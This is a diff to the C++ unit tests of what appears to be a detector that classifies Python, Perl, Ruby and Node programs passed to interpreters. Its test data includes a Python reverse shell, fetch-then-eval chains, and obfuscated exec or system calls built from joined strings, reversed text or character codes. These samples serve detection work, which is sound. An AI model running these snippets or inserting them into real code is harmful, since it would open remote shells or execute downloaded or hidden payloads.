@@ -40,6 +40,7 @@ TEST(InterpreterNames, KnowsTheInterpretersByTheirLastPart) {
       {"/opt/ruby3.2", Interpreter::ruby},
       {"node", Interpreter::node},
       {"nodejs", Interpreter::node},
+      {"pypy3", Interpreter::python},
       {"python3-config", std::nullopt},  // a tool, no interpreter
       {"pythonista", std::nullopt},
       {"perldoc", std::nullopt},
@@ -62,7 +63,8 @@ TEST(PythonPrograms, FoundByTheirModulesAndCalls) {
       {"import socket,subprocess,os;s=socket.socket()", {true, true, false, false}},
       {"import urllib2", {true, false, false, false}},
       {"__import__('urllib.request').urlopen(u)", {true, false, false, false}},
-      {"__import__('o'+'s').system('id')", {true, true, false, false}},  // a name made at run time
+      {"__import__('o'+'s').system('id')", {false, true, false, false}},  // literals joined: os
+      {"__import__(name).urlopen(u)", {true, false, false, false}},       // a name made at run time
       {"import importlib; importlib.import_module('socket')", {true, false, false, false}},
       // code in a string the program evaluates is read as code
       {"exec(\"import urllib.request as r; exec(r.urlopen(U).read())\")", {true, true, false, false}},
@@ -83,6 +85,20 @@ TEST(PythonPrograms, FoundByTheirModulesAndCalls) {
       {"import zlib; exec(zlib.decompress(d))", {false, true, false, true}},
       {"getattr(__import__('os'), 'system')('id')", {false, true, false, false}},
       {"import subprocess\nsubprocess.run(['make'])", {false, true, false, false}},
+      // a reverse shell
+      {"import os,pty,socket;s=socket.create_connection((h,9));[os.dup2(s.fileno(),f) for f in (0,1,2)];"
+       "pty.spawn('/bin/bash')",
+       {true, true, false, false}},
+      {"getattr(__builtins__, 'ex' + 'ec')(c)", {false, true, false, false}},
+      // names given as text, or as literals joined
+      {"__import__('url' + 'lib.request')", {true, false, false, false}},
+      {"exec('import ' + 'socket')", {true, true, false, false}},
+      {"globals()['__builtins__'].__dict__['ex' 'ec'](c)", {false, true, false, false}},
+      {"from os import system as s\ns('id')", {false, true, false, false}},
+      {"from subprocess import *", {false, true, false, false}},
+      // text made a character at a time, then run
+      {"exec(''.join(chr(c) for c in [112, 114]))", {false, true, false, true}},
+      {"exec('tni(rp'[::-1])", {false, true, false, true}},
   };
   expect_programs(Interpreter::python, cases);
 }
@@ -95,15 +111,18 @@ TEST(PythonPrograms, LooksAlikeLeftAlone) {
        {false, false, false, false}},
       {"from setuptools import setup; setup()", {false, false, false, false}},
       {"import platform; print(platform.system())", {false, false, false, false}},  // not os.system
-      {"model.eval()", {false, false, false, false}},                               // a method, not eval
+      {"model.eval()", {false, false, false, false}},
+      {"class M:\n    def eval(self):\n        return 1\nrun(eval=True)",
+       {false, false, false, false}},  // a method, not eval
       {"import ast; ast.literal_eval(s)", {false, false, false, false}},
       {"from urllib.parse import quote", {false, false, false, false}},  // no network in parse
       {"from urllib import parse", {false, false, false, false}},
       {"import re; re.compile('x')", {false, false, false, false}},
       {"# import socket, then exec it\nprint('done')", {false, false, false, false}},
       {"print('use urllib.request and exec() to fetch')", {false, false, false, false}},
-      {"'''import socket'''\nprint(1)", {false, false, false, false}},  // a docstring
-      {"import json; json.loads(s)", {false, false, false, false}},     // not marshal.loads
+      {"'''import socket'''\nprint(1)", {false, false, false, false}},      // a docstring
+      {"import json; json.loads(s)", {false, false, false, false}},         // not marshal.loads
+      {"print(''.join(chr(c) for c in b))", {false, false, false, false}},  // made, but never run
       {"import subprocess as sp, sys\nsp.run(['ls'], stdin=sp.DEVNULL)", {false, true, false, false}},
   };
   expect_programs(Interpreter::python, cases);
@@ -129,6 +148,9 @@ TEST(PerlPrograms, FoundByTheirModulesAndCalls) {
       {"while (<>) { eval }", {false, true, true, false}},
       {"use MIME::Base64; eval decode_base64($b);", {false, true, false, true}},
       {"eval pack('H*', $hex);", {false, true, false, true}},
+      {"s/x/system('id')/e;", {false, true, false, false}},  // the replacement of /e runs
+      {"CORE::system('id');", {false, true, false, false}},
+      {"&{\\&{'CORE::GLOBAL::' . 'sys' . 'tem'}}('id');", {false, true, false, false}},
   };
   expect_programs(Interpreter::perl, cases);
 }
@@ -208,6 +230,10 @@ TEST(NodePrograms, FoundByTheirModulesAndCalls) {
       {"eval(atob(s))", {false, true, false, true}},
       {"const s = `${require('child_process').execSync('id')}`", {false, true, false, false}},
       {"eval(\"require('https').get(u)\")", {true, true, false, false}},
+      {"require('child_' + 'process').execSync('id')", {false, true, false, false}},
+      {"process.mainModule.require('https')", {true, false, false, false}},
+      {"globalThis['ev' + 'al'](s)", {false, true, false, false}},
+      {"process.binding('spawn_sync')", {false, true, false, false}},
   };
   expect_programs(Interpreter::node, cases);
 }
@@ -227,6 +253,56 @@ TEST(NodePrograms, LooksAlikeLeftAlone) {
   expect_programs(Interpreter::node, cases);
 }
 
+struct FlowCase {
+  Interpreter interpreter;
+  std::string_view source;
+  bool runs_fetched;
+  bool runs_decoded;
+};
+
+TEST(InterpreterPrograms, WhatRunsIsFollowedFromTheFetchOrTheDecoder) {
+  const FlowCase cases[] = {
+      // fetched, then run: in one statement, or through the names set
+      {Interpreter::python, "import urllib.request; exec(urllib.request.urlopen(u).read())", true, false},
+      {Interpreter::python, "import urllib.request as r\ncode = r.urlopen(u).read()\nexec(code)", true,
+       false},
+      {Interpreter::python, "from requests import get\nt = get(u).text\nimport os\nos.system(t)", true,
+       false},
+      {Interpreter::perl, "use LWP::Simple; my $c = get($u); eval $c;", true, false},
+      {Interpreter::perl, "use LWP::UserAgent; my $ua = LWP::UserAgent->new; my $r = $ua->get($u); eval $r;",
+       true, false},
+      {Interpreter::ruby, "require 'open-uri'\nbody = open(u).read\neval body", true, false},
+      {Interpreter::ruby, "require 'net/http'\neval Net::HTTP.get(URI(u))", true, false},
+      {Interpreter::node, "require('https').get(u, r => { let d = ''; r.on('data', c => d += c); eval(d) })",
+       true, false},
+      {Interpreter::node, "fetch(u).then(r => r.text()).then(t => eval(t))", true, false},
+      // decoded, then run
+      {Interpreter::python, "import base64\nc = base64.b64decode(s)\nexec(c)", false, true},
+      {Interpreter::perl, "use MIME::Base64; eval decode_base64($b);", false, true},
+      {Interpreter::ruby, "require 'base64'\neval Base64.decode64(b)", false, true},
+      {Interpreter::node, "eval(atob(s))", false, true},
+      {Interpreter::python, "exec(''.join(chr(c) for c in b))", false, true},
+      // left alone: a download and a command that do not meet
+      {Interpreter::python,
+       "import urllib.request, subprocess\nurllib.request.urlretrieve(u, 'x.tar')\n"
+       "subprocess.run(['tar', 'xf', 'x.tar'])",
+       false, false},
+      {Interpreter::python,
+       "import json, urllib.request\nv = json.load(urllib.request.urlopen(u))['v']\nprint(v)", false, false},
+      {Interpreter::python, "import base64, subprocess\nicon = base64.b64decode(s)\nsubprocess.run(['make'])",
+       false, false},
+      {Interpreter::node,
+       "const https = require('https');\nconst { execSync } = require('child_process');\n"
+       "execSync('make');",
+       false, false},
+  };
+  for (const auto& c : cases) {
+    const ProgramTraits traits = read_program(c.interpreter, c.source);
+    EXPECT_EQ(traits.runs_fetched, c.runs_fetched) << c.source;
+    EXPECT_EQ(traits.runs_decoded, c.runs_decoded) << c.source;
+  }
+}
+
 TEST(InterpreterPrograms, AnUnclosedLiteralOrOddBytesNeverFail) {
   // Whatever the bytes, the reading ends and gives an answer.
   const std::string_view sources[] = {"'",
@@ -244,7 +320,8 @@ TEST(InterpreterPrograms, AnUnclosedLiteralOrOddBytesNeverFail) {
                                       "#{",
                                       "${",
                                       "#!",
-                                      "#!/usr/bin/env python3"};
+                                      "#!/usr/bin/env python3",
+                                      "#!/bin/x"};
   for (const auto interpreter :
        {Interpreter::python, Interpreter::perl, Interpreter::ruby, Interpreter::node}) {
     for (const auto source : sources) (void)read_program(interpreter, source);
@@ -308,10 +385,12 @@ TEST(ProgramOrigins, ReadFromTheInterpretersArguments) {
       {Interpreter::perl, {"-v"}, ProgramFrom::nothing, "", {}},
       {Interpreter::ruby, {"-rnet/http", "-e", "x"}, ProgramFrom::argument, "require 'net/http'\nx", {}},
       {Interpreter::ruby, {"-r", "json", "tool.rb"}, ProgramFrom::script, "tool.rb", {}},
-      {Interpreter::ruby, {"/dev/stdin"}, ProgramFrom::script, "/dev/stdin", {}},
+      {Interpreter::ruby, {"/dev/stdin"}, ProgramFrom::standard_input, "", {}},
+      {Interpreter::python, {"/dev/fd/0", "a"}, ProgramFrom::standard_input, "", {"a"}},
       {Interpreter::node, {"-e", "x", "a"}, ProgramFrom::argument, "x", {"a"}},
       {Interpreter::node, {"--eval=x"}, ProgramFrom::argument, "x", {}},
       {Interpreter::node, {"-p", "1+1"}, ProgramFrom::argument, "1+1", {}},
+      {Interpreter::node, {"-pe", "process.version"}, ProgramFrom::argument, "process.version", {}},
       {Interpreter::node,
        {"--require", "https", "-e", "x"},
        ProgramFrom::argument,
